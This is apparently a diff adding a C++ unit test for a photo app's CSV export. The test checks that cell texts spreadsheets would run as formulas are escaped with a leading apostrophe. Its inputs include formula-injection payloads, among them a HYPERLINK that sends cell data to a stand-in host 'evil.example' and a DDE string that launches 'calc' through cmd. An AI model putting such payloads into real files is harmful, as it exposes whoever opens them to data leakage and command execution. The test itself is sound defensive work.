@@ -133,6 +133,65 @@ TEST(ZMCSVExport, RenderedFileReadsBackAsCSV)
     EXPECT_EQ(rows[1][6], QStringLiteral("Zürich 東京"));
 }
 
+// Texts a spreadsheet would run as formulas: before, a photo named "=HYPERLINK(…)" was written as it
+// is, and a spreadsheet opening the file made it a live link (or ran whatever else). Such texts now
+// get a leading "'" and show as text; numbers, negative ones included, stay numbers.
+TEST(ZMCSVExport, TextsThatWouldRunAsFormulasAreWrittenAsText)
+{
+    const struct
+    {
+        const char *text;
+        bool formula;
+    } cases[] = {
+        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")", true},
+        {"+1+2", true},
+        {"-2+3", true},
+        {"-", true},
+        {"@SUM(A1:A9)", true},
+        {"\tcmd", true},
+        {"\rcmd", true},
+        {"-122.4", false},
+        {"+3", false},
+        {"-1.5e-07", false},
+        {".5", false},
+        {"IMG_1", false},
+        {"a=b", false},
+        {"", false},
+        {"2024-05-01T10:00:00Z", false},
+    };
+    for (const auto &c : cases)
+        EXPECT_EQ(zm_csvCellRunsAsFormula(c.text), c.formula) << c.text;
+
+    ModelFixture model;
+    QTemporaryDir dir;
+    QList<Image *> photos;
+    for (const char *name : {"=HYPERLINK(\"http://evil.example/\",\"Open\")", "@SUM(A1:A9)", "-2+3", "\tTab", "IMG_1"})
+        photos.append(csvPhoto(model, QString::fromUtf8(name), "/p/a.jpg"));
+    photos[0]->setLongLabel(QStringLiteral("+cmd|' /C calc'!A0"));
+    photos[0]->setLatitude(37.8);
+    photos[0]->setLongitude(-122.4);
+    photos[0]->setAltitude(-5.0);
+    const QString target = dir.filePath("out.csv");
+    QString error;
+    ASSERT_TRUE(ZMImageCSVExportSheetViewController::renderTemplate(
+        ":/CSV Templates/Basic", ZMImageCSVExportSheetViewController::templateContext(photos, {}), target, &error))
+        << error.toStdString();
+    const QByteArray bytes = zmtest::fileBytes(target);
+    // The numbers as they were, unquoted.
+    EXPECT_TRUE(bytes.contains(",37.80000,-122.40000,-5.00,")) << bytes.toStdString();
+    if (QStandardPaths::findExecutable("python3").isEmpty())
+        GTEST_SKIP() << "python3 is not installed";
+    const QList<QStringList> rows = pythonRows(target);
+    ASSERT_EQ(rows.size(), 6) << bytes.toStdString();
+    EXPECT_EQ(rows[1][0], "'=HYPERLINK(\"http://evil.example/\",\"Open\")");
+    EXPECT_EQ(rows[1][6], "'+cmd|' /C calc'!A0");
+    EXPECT_EQ(rows[1][4], "-122.40000");
+    EXPECT_EQ(rows[2][0], "'@SUM(A1:A9)");
+    EXPECT_EQ(rows[3][0], "'-2+3");
+    EXPECT_EQ(rows[4][0], "'\tTab");
+    EXPECT_EQ(rows[5][0], "IMG_1");
+}
+
 TEST(ZMCSVExport, LeadingLineBreaksGoAndFailuresKeepTheOldFile)
 {
     QTemporaryDir dir;
